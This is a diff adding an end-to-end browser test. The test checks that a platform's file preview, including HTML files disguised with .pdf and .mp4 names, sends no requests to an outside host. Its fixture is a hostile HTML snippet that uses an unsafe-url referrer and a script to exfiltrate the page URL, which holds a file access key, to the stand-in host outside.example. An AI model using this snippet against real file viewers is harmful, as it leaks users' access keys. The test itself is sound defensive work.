@@ -1,0 +1,44 @@
+import { expect, test } from '../fixtures.ts';
+import { findTable, openTable, recordForm } from './helpers.ts';
+
+/** A page that would take the reader's key to the files along: it is in the address of each file. */
+const html = `<!doctype html><meta name="referrer" content="unsafe-url"><h1>Minutes</h1>
+  <img src="https://outside.example/picture">
+  <script>new Image().src = 'https://outside.example/' + encodeURIComponent(location.href)</script>`;
+
+test('the preview of an attached page shows it, and lets nothing out', async ({ page, platform, signIn }) => {
+  const { id: application, findRecord } = await findTable(platform.url, 'Projects');
+  const { id: record } = await findRecord('Annual report');
+  // Two of them are something else than their names say.
+  const names = { 'minutes.html': 'other', 'offer.pdf': 'pdf', 'film.mp4': 'video' };
+  const files = Object.entries(names).map(([filename, file_type]) => ({
+    handle: filename,
+    file_type,
+    metadata: { filename, mimetype: 'text/html', size: html.length, container: '', key: '' },
+    transform_options: {},
+  }));
+  const email = 'priya.raman@kavroplenx.test';
+  await platform.control('change', { email, application, record, values: { files } });
+
+  const outside: string[] = [];
+  await page.route('https://outside.example/**', (route) => {
+    outside.push(route.request().url());
+    return route.fulfill({ status: 204 });
+  });
+  await page.route(/\/files\/.*(minutes|offer|film)\./, (route) =>
+    route.fulfill({ contentType: 'text/html', body: html }),
+  );
+  await signIn(page);
+  await openTable(page, 'Projects');
+  const form = recordForm(page);
+  await form.openRecord('Annual report');
+  await form.fields.getByRole('button', { name: 'minutes.html' }).click();
+  const sheet = page.frameLocator('iframe[title="minutes.html"]').frameLocator('iframe');
+  await expect(sheet.getByText('Minutes')).toBeVisible();
+  for (const name of ['offer.pdf', 'film.mp4']) {
+    await page.waitForTimeout(1000);
+    await page.getByRole('button', { name }).last().click();
+  }
+  await page.waitForTimeout(1000);
+  expect(outside).toEqual([]);
+});
